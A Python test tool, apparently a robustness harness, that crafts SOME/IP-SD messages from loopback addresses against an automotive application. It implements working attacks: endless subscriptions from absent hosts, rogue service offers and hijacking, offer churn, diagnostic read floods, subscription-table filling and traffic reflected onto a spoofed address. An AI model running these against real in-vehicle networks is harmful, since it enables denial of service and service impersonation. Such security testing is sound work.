#!/usr/bin/python3
"""SOME/IP-SD messages of hosts that are not there, each from its own
loopback address, built by hand from the deployment configuration.

  sd_attack.py subscribe CONFIG APPLICATION SD_PORT FIRST_ADDRESS COUNT [TCP_PORT HOLD]
      From COUNT addresses, FIRST_ADDRESS and those after it, one message
      each that subscribes four endpoints of the address (ports 1 to 4) to
      every eventgroup the application offers, for ever (TTL 0xFFFFFF);
      waits for the answers and prints {"acknowledged": N, "refused": N}.
      Nothing serves those endpoints, and the addresses are never heard again.
      With TCP_PORT, each address first opens a TCP connection to the
      application's TCP_PORT, and a second later they subscribe; the
      connections stay open, idle, for HOLD seconds after the answers.
  renew CONFIG APPLICATION SD_PORT ADDRESS SECONDS
      From ADDRESS, every second one message that subscribes an endpoint of
      the address to the four eventgroups of the sync service for 3 s, for
      SECONDS or until SIGTERM. Prints {"renewing": true} once the first are
      acknowledged, and at the end {"acknowledged": N, "refused": N}.
  offer CONFIG APPLICATION SD_PORT ADDRESS
      From ADDRESS, one message that offers the seven services the
      application consumes for ever, on a UDP and a TCP port of ADDRESS
      that nothing serves, then ends (the host is gone).
  churn CONFIG APPLICATION SD_PORT FIRST_ADDRESS COUNT SECONDS
      From COUNT addresses in turn, FIRST_ADDRESS and those after it, the
      offer of the seven consumed services and at once their withdrawal,
      over and over for SECONDS; prints {"messages": N}.
  reads CONFIG APPLICATION UDP_PORT ADDRESS SECONDS
      From ADDRESS, one Read of data identifier 1170 a datagram to the
      application's UDP_PORT, as fast as they go, for SECONDS; prints
      {"messages": N}.
  fill CONFIG APPLICATION SD_PORT FIRST_ADDRESS COUNT RATE SECONDS
      From COUNT addresses in turn, FIRST_ADDRESS and those after it, one
      message each that subscribes an endpoint of the address to one
      eventgroup the application offers (the address's number modulo their
      count) for 60 s, over and over, so that each renews its subscription
      while it lasts: at most RATE messages a second, and at most 256
      unanswered, until SIGTERM or for SECONDS. Prints {"filled": true} once
      as many answers as addresses have come, and at the end
      {"messages": N, "acknowledged": N, "refused": N}: the answers read.
  rival CONFIG APPLICATION SD_PORT ADDRESS
      From ADDRESS, every 20 ms until SIGTERM, one message that offers the
      services the application consumes over UDP for 3 s on a UDP port of
      ADDRESS, and an acknowledgement of every subscription that comes; it
      sends no event and answers no call. Prints {"offering": true} once the
      first offer went out, and at the end {"offers": N, "subscriptions": N}:
      the offers sent and the subscriptions that came (SubscribeEventgroup
      entries of a TTL above 0).
  stranger CONFIG APPLICATION SD_PORT ADDRESS RATE SECONDS [one|each|accepting]
      In the name of ADDRESS, a host that sends nothing itself (as root:
      what reaches it is counted by raw sockets), RATE messages a second for
      SECONDS each: offers of the seven consumed services on a UDP and a TCP
      port of ADDRESS that nothing serves; then subscriptions of an endpoint
      of ADDRESS to the eventgroups of the application's fields, in turn,
      each as a restarted peer's (session 1), so that each is new and brings
      the field's value. Prints for each
      {"phase": "offers"|"subscriptions", "sent": N, "received": N,
      "connects": N, "seconds": S}: the bytes of SOME/IP sent in its name,
      the UDP payload bytes that reached it and the TCP connection attempts
      to it, until the application had answered all (S seconds). With
      "each", every offer names another TCP port of ADDRESS; with
      "accepting", the TCP port is one where a listener takes each
      connection in and closes it; both offer the service over TCP alone,
      session by session as a peer that does not restart, and send no
      subscriptions.
"""
import ipaddress
import json
import select
import signal
import socket
import struct
import sys
import threading
import time

OFFER, SUBSCRIBE, SUBSCRIBE_ACK = 0x01, 0x06, 0x07
TTL_FOR_EVER = 0xFFFFFF
UDP, TCP = 0x11, 0x06
IP_PKTINFO = 8  # Linux; the socket module of Debian's python3 does not name it
OFFERED_BY_THE_APPLICATION = ("ChargingManagementExtendedSync", "DiagnosticMonitor")
SERVED_DIAGNOSTICS = "qel::services::diag::"  # data identifiers and routines the application serves


def number(value):
    return int(value, 0) if isinstance(value, str) else value


def sd_message(session, entries, options):
    sd = struct.pack(">B3xI", 0xC0, len(entries)) + entries + struct.pack(">I", len(options)) + options
    return struct.pack(">HHIHHBBBB", 0xFFFF, 0x8100, 8 + len(sd), 0, session, 1, 1, 0x02, 0) + sd


def endpoint_option(address, protocol, port):
    return struct.pack(">HBB4sBBH", 9, 0x04, 0, socket.inet_aton(address), 0, protocol, port)


def entry(kind, option, service, instance, major, last, ttl=TTL_FOR_EVER):
    """An entry with one option; `last` is the minor version or the eventgroup."""
    return struct.pack(">BBBBHHB", kind, option, 0, 0x10, service, instance, major) + ttl.to_bytes(3, "big") + \
        struct.pack(">I", last)


def offered(service):
    return service["interface"].endswith(OFFERED_BY_THE_APPLICATION)


def unused_port(kind, address):
    """A port of ADDRESS that nothing serves once this returns."""
    with socket.socket(socket.AF_INET, kind) as probe:
        probe.bind((address, 0))
        return probe.getsockname()[1]


def subscribe(services, application, sd_port, first, count, tcp_port=None, hold=0.0):
    answers = {"acknowledged": 0, "refused": 0}
    connections = []
    if tcp_port is not None:
        for n in range(count):
            connection = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
            connection.bind((str(ipaddress.IPv4Address(first) + n), 0))
            connection.connect((application, tcp_port))
            connections.append(connection)
        time.sleep(1)
    for n in range(count):
        address = str(ipaddress.IPv4Address(first) + n)
        options = b"".join(endpoint_option(address, UDP, port) for port in range(1, 5))
        entries = b""
        for service in filter(offered, services):
            for instance in service["instances"]:
                for eventgroup in sorted({number(event["eventgroup"]) for event in service.get("events", [])}):
                    for index in range(4):
                        entries += entry(SUBSCRIBE, index, number(service["service_id"]),
                                         number(instance["instance_id"]), service["major_version"], eventgroup)
        with socket.socket(socket.AF_INET, socket.SOCK_DGRAM) as sd:
            sd.bind((address, 0))
            sd.sendto(sd_message(1, entries, options), (application, sd_port))
            wanted, deadline = len(entries) // 16, time.monotonic() + 10
            while wanted > 0 and time.monotonic() < deadline:
                sd.settimeout(deadline - time.monotonic())
                try:
                    datagram = sd.recv(65536)
                except socket.timeout:
                    break
                (length,) = struct.unpack(">I", datagram[20:24])
                for i in range(24, 24 + length - 15, 16):
                    if datagram[i] == SUBSCRIBE_ACK:
                        answers["refused" if datagram[i + 9 : i + 12] == bytes(3) else "acknowledged"] += 1
                        wanted -= 1
    print(json.dumps(answers), flush=True)
    time.sleep(hold)
    for connection in connections:
        connection.close()


def renew(services, application, sd_port, address, seconds):
    (sync,) = (s for s in services if s["interface"].endswith("::ChargingManagementExtendedSync"))
    groups = sorted({number(event["eventgroup"]) for event in sync["events"]})
    entries = b"".join(entry(SUBSCRIBE, 0, number(sync["service_id"]), number(sync["instances"][0]["instance_id"]),
                             sync["major_version"], group, ttl=3) for group in groups)
    stopped = []
    signal.signal(signal.SIGTERM, lambda *_: stopped.append(True))
    answers = {"acknowledged": 0, "refused": 0}
    renewing = False
    with socket.socket(socket.AF_INET, socket.SOCK_DGRAM) as sd:
        sd.bind((address, 0))
        for session in range(1, int(seconds) + 1):
            if stopped:
                break
            sd.sendto(sd_message(session, entries, endpoint_option(address, UDP, 9)), (application, sd_port))
            second = time.monotonic() + 1
            while not stopped and time.monotonic() < second:
                if select.select([sd], [], [], max(0, second - time.monotonic()))[0]:
                    answers_of(sd.recv(65536), answers)
            if not renewing and answers["acknowledged"] >= len(groups):
                renewing = True
                print(json.dumps({"renewing": True}), flush=True)
    print(json.dumps(answers), flush=True)


def consumed_offers(services, ttl=TTL_FOR_EVER, tcp_only=False, udp_only=False):
    """Entries that offer the seven services the application consumes (with
    `tcp_only`, the one over TCP; with `udp_only`, the six over UDP), the UDP
    ones on the first option, the TCP one on the second; TTL 0 withdraws them."""
    entries = b""
    for service in services:
        if service["interface"].startswith("qel::") and not offered(service) and \
                not service["interface"].startswith(SERVED_DIAGNOSTICS) and \
                (service["protocol"] == "tcp" or not tcp_only) and (service["protocol"] == "udp" or not udp_only):
            entries += entry(OFFER, 0 if service["protocol"] == "udp" else 1, number(service["service_id"]),
                             number(service["instances"][0]["instance_id"]), service["major_version"],
                             service["minor_version"], ttl)
    return entries


def offer(services, application, sd_port, address):
    options = endpoint_option(address, UDP, unused_port(socket.SOCK_DGRAM, address)) + \
        endpoint_option(address, TCP, unused_port(socket.SOCK_STREAM, address))
    with socket.socket(socket.AF_INET, socket.SOCK_DGRAM) as sd:
        sd.bind((address, 0))
        sd.sendto(sd_message(1, consumed_offers(services), options), (application, sd_port))


def offered_eventgroups(services, fields_only=False):
    """(service, instance, major version, eventgroup) of every eventgroup the
    application offers; with `fields_only`, of those that hold fields, whose
    values go to a new subscriber."""
    return [(number(service["service_id"]), number(instance["instance_id"]), service["major_version"], eventgroup)
            for service in filter(offered, services) for instance in service["instances"]
            for eventgroup in sorted({number(event["eventgroup"]) for event in service.get("events", [])
                                      if event.get("field", True) or not fields_only})]


def rival(services, application, sd_port, address):
    stopped = []
    signal.signal(signal.SIGTERM, lambda *_: stopped.append(True))
    offers = consumed_offers(services, ttl=3, udp_only=True)
    counts = {"offers": 0, "subscriptions": 0}
    with socket.socket(socket.AF_INET, socket.SOCK_DGRAM) as sd, \
            socket.socket(socket.AF_INET, socket.SOCK_DGRAM) as service:
        sd.bind((address, 0))
        service.bind((address, 0))  # where calls would come, unanswered
        option = endpoint_option(address, UDP, service.getsockname()[1])
        session = 0

        def send(entries, options):
            nonlocal session
            session = session % 0xFFFF + 1
            sd.sendto(sd_message(session, entries, options), (application, sd_port))

        due = time.monotonic()
        while not stopped:
            if time.monotonic() >= due:
                send(offers, option)
                counts["offers"] += 1
                if counts["offers"] == 1:
                    print(json.dumps({"offering": True}), flush=True)
                due += 0.02
            if not select.select([sd], [], [], max(0, due - time.monotonic()))[0]:
                continue
            datagram = sd.recv(65536)
            if len(datagram) < 24:
                continue
            (length,) = struct.unpack(">I", datagram[20:24])
            acknowledgements = b""
            for i in range(24, min(len(datagram), 24 + length) - 15, 16):
                if datagram[i] == SUBSCRIBE and datagram[i + 9 : i + 12] != bytes(3):
                    counts["subscriptions"] += 1
                    acknowledgements += bytes([SUBSCRIBE_ACK, 0, 0, 0]) + datagram[i + 4 : i + 16]
            if acknowledgements:
                send(acknowledgements, b"")
    print(json.dumps(counts), flush=True)


def answers_of(datagram, answers):
    """Counts the SubscribeEventgroupAck entries of an SD datagram in `answers`."""
    if len(datagram) < 24:
        return
    (length,) = struct.unpack(">I", datagram[20:24])
    for i in range(24, min(len(datagram), 24 + length) - 15, 16):
        if datagram[i] == SUBSCRIBE_ACK:
            answers["refused" if datagram[i + 9 : i + 12] == bytes(3) else "acknowledged"] += 1


def send_as(sock, address, datagram, destination):
    """Sends from ADDRESS through a socket bound to 0.0.0.0; False when the kernel has no room."""
    source = struct.pack("@I4s4s", 0, socket.inet_aton(address), bytes(4))
    try:
        sock.sendmsg([datagram], [(socket.IPPROTO_IP, IP_PKTINFO, source)], 0, destination)
        return True
    except BlockingIOError:
        return False


def paced(rate, seconds, stopped=lambda: False):
    """Yields how many messages are due, every 5 ms, at RATE a second for SECONDS."""
    begun = time.monotonic()
    done = 0
    while not stopped() and time.monotonic() < begun + seconds:
        due = int((time.monotonic() - begun) * rate) - done
        if due > 0:
            yield due
            done += due
        time.sleep(0.005)


def fill(services, application, sd_port, first, count, rate, seconds):
    groups = offered_eventgroups(services)
    stopped = []
    signal.signal(signal.SIGTERM, lambda *_: stopped.append(True))
    answers = {"acknowledged": 0, "refused": 0}
    sent = lost = 0
    filled = False
    with socket.socket(socket.AF_INET, socket.SOCK_DGRAM) as sd:
        sd.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, 1 << 22)
        sd.bind(("0.0.0.0", 0))
        sd.setblocking(False)
        end = time.monotonic() + seconds
        for due in paced(rate, seconds, lambda: stopped):
            for _ in range(due):
                # What fell due while the unanswered were waited for goes only within SECONDS.
                if stopped or time.monotonic() >= end:
                    break
                # No more unanswered than the application's SD socket holds
                # easily: it is filled, not flooded.
                while sent - lost - answers["acknowledged"] - answers["refused"] >= 256 and not stopped:
                    if not select.select([sd], [], [], 1)[0]:
                        lost = sent - answers["acknowledged"] - answers["refused"]
                    while select.select([sd], [], [], 0)[0]:
                        answers_of(sd.recv(65536), answers)
                n = sent % count
                address = str(ipaddress.IPv4Address(first) + n)
                service, instance, major, eventgroup = groups[n % len(groups)]
                message = sd_message(sent // count % 0xFFFF + 1,
                                     entry(SUBSCRIBE, 0, service, instance, major, eventgroup, ttl=60),
                                     endpoint_option(address, UDP, 9))
                sent += send_as(sd, address, message, (application, sd_port))
            while select.select([sd], [], [], 0)[0]:
                answers_of(sd.recv(65536), answers)
            if not filled and answers["acknowledged"] + answers["refused"] >= count:
                filled = True
                print(json.dumps({"filled": True}), flush=True)
    print(json.dumps({"messages": sent, **answers}), flush=True)


class Counter:
    """Counts, through raw sockets, the UDP payload bytes and the TCP connection attempts that reach ADDRESS."""

    def __init__(self, address):
        self.address = socket.inet_aton(address)
        self.received = self.connects = 0
        self.last = time.monotonic()  # when the last packet was read
        self.sockets = [socket.socket(socket.AF_INET, socket.SOCK_RAW, protocol) for protocol in (UDP, TCP)]
        for sock in self.sockets:
            sock.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, 1 << 24)
        self.running = True
        self.thread = threading.Thread(target=self.run)
        self.thread.start()

    def run(self):
        while self.running:
            for sock in select.select(self.sockets, [], [], 0.1)[0]:
                packet = sock.recv(65536)
                self.last = time.monotonic()
                header = (packet[0] & 0x0F) * 4
                if packet[16:20] != self.address:
                    continue
                if packet[9] == UDP:
                    self.received += len(packet) - header - 8
                elif packet[9] == TCP and packet[header + 13] & 0x12 == 0x02:  # SYN without ACK
                    self.connects += 1

    def take(self):
        """The counts since the last call, once the raw sockets have been read to their end."""
        deadline = time.monotonic() + 5
        while time.monotonic() - self.last < 0.2 and time.monotonic() < deadline:
            time.sleep(0.05)
        counts = {"received": self.received, "connects": self.connects}
        self.received = self.connects = 0
        return counts

    def close(self):
        self.running = False
        self.thread.join()
        for sock in self.sockets:
            sock.close()


def accept_and_close(listener, stopped):
    """Takes each connection that comes to LISTENER in and closes it, until STOPPED."""
    listener.settimeout(0.1)
    while not stopped:
        try:
            listener.accept()[0].close()
        except OSError:  # the timeout
            pass


def stranger(services, application, sd_port, address, rate, seconds, tcp="one"):
    udp_port, tcp_port = unused_port(socket.SOCK_DGRAM, address), unused_port(socket.SOCK_STREAM, address)
    listener, accepting, stopped = None, None, []
    if tcp == "accepting":
        listener = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
        listener.bind((address, 0))
        listener.listen(64)
        tcp_port = listener.getsockname()[1]
        accepting = threading.Thread(target=accept_and_close, args=(listener, stopped))
        accepting.start()

    # Entries and options of each message.
    def offers_on(port):
        return (consumed_offers(services, tcp_only=tcp != "one"),
                endpoint_option(address, UDP, udp_port) + endpoint_option(address, TCP, port))

    # With "each", ports from 20000 on: a stranger's word is all they are.
    offers = [offers_on(20000 + n) for n in range(20000)] if tcp == "each" else [offers_on(tcp_port)]
    subscriptions = [(entry(SUBSCRIBE, 0, *group, ttl=3), endpoint_option(address, UDP, udp_port))
                     for group in offered_eventgroups(services, fields_only=True)]
    phases = (("offers", offers), ("subscriptions", subscriptions)) if tcp == "one" else (("offers", offers),)
    counter = Counter(address)
    marker = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
    marker.bind(("127.0.0.9", 0))
    with socket.socket(socket.AF_INET, socket.SOCK_DGRAM) as sd, marker:
        sd.bind((address, 0))
        sd.setblocking(False)
        for phase, messages in phases:
            sent = count = 0
            begun = time.monotonic()
            for due in paced(rate, seconds):
                for _ in range(due):
                    # Each as a restarted peer's, or (each, accepting) as a peer's that runs on.
                    message = sd_message(1 if tcp == "one" else count % 0xFFFF + 1, *messages[count % len(messages)])
                    try:
                        sd.sendto(message, (application, sd_port))
                        sent += len(message)
                        count += 1
                    except BlockingIOError:
                        pass
            # A subscription to a service nobody offers is refused once all
            # sent before it have been read and answered.
            marker.sendto(sd_message(1, entry(SUBSCRIBE, 0, 0x7777, 1, 1, 1, ttl=3),
                                     endpoint_option(marker.getsockname()[0], UDP, 9)), (application, sd_port))
            marker.settimeout(60)
            marker.recv(65536)
            print(json.dumps({"phase": phase, "sent": sent, **counter.take(),
                              "seconds": round(time.monotonic() - begun, 1)}), flush=True)
    counter.close()
    stopped.append(True)
    if accepting is not None:
        accepting.join()
        listener.close()


def flood(messages, seconds):
    """Sends (socket, datagram, destination) of `messages` round robin for
    SECONDS; a datagram the kernel has no room for is left out."""
    sent, deadline = 0, time.monotonic() + seconds
    while time.monotonic() < deadline:
        for sock, datagram, destination in messages():
            try:
                sock.sendto(datagram, destination)
                sent += 1
            except BlockingIOError:
                pass
    print(json.dumps({"messages": sent}), flush=True)


def churn(services, application, sd_port, first, count, seconds):
    offers, withdrawals = consumed_offers(services), consumed_offers(services, ttl=0)
    sockets = []
    for n in range(count):
        address = str(ipaddress.IPv4Address(first) + n)
        sock = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
        sock.bind((address, 0))
        sock.setblocking(False)
        # Ports that nothing serves: the host is never there.
        sockets.append((sock, endpoint_option(address, UDP, 9) + endpoint_option(address, TCP, 9)))
    session = 0

    def messages():
        nonlocal session
        for entries in (offers, withdrawals):
            session = session % 0xFFFF + 1
            for sock, options in sockets:
                yield sock, sd_message(session, entries, options), (application, sd_port)

    flood(messages, seconds)


def reads(services, application, udp_port, address, seconds):
    (service,) = (s for s in services if s["interface"].endswith("::DataIdentifier_TOSKSomeipDataBusServiceNotAvailable"))
    (read,) = (m for m in service["methods"] if m["name"] == "Read")
    meta = struct.pack(">I", 0)  # no meta information
    with socket.socket(socket.AF_INET, socket.SOCK_DGRAM) as sock:
        sock.bind((address, 0))
        sock.setblocking(False)
        requests = [(sock, struct.pack(">HHIHHBBBB", number(service["service_id"]), number(read["method_id"]),
                                       8 + len(meta), 0x0777, session, 1, service["major_version"], 0x00, 0) + meta,
                     (application, udp_port)) for session in range(1, 65)]
        flood(lambda: requests, seconds)


def main():
    command, config, application, port = sys.argv[1], sys.argv[2], sys.argv[3], int(sys.argv[4])
    with open(config) as file:
        services = json.load(file)["services"]
    if command == "subscribe":
        tcp = (int(sys.argv[7]), float(sys.argv[8])) if len(sys.argv) > 8 else ()
        subscribe(services, application, port, sys.argv[5], int(sys.argv[6]), *tcp)
    elif command == "renew":
        renew(services, application, port, sys.argv[5], float(sys.argv[6]))
    elif command == "churn":
        churn(services, application, port, sys.argv[5], int(sys.argv[6]), float(sys.argv[7]))
    elif command == "reads":
        reads(services, application, port, sys.argv[5], float(sys.argv[6]))
    elif command == "fill":
        fill(services, application, port, sys.argv[5], int(sys.argv[6]), float(sys.argv[7]), float(sys.argv[8]))
    elif command == "rival":
        rival(services, application, port, sys.argv[5])
    elif command == "stranger":
        stranger(services, application, port, sys.argv[5], float(sys.argv[6]), float(sys.argv[7]), *sys.argv[8:9])
    else:
        offer(services, application, port, sys.argv[5])
    return 0


if __name__ == "__main__":
    sys.exit(main())
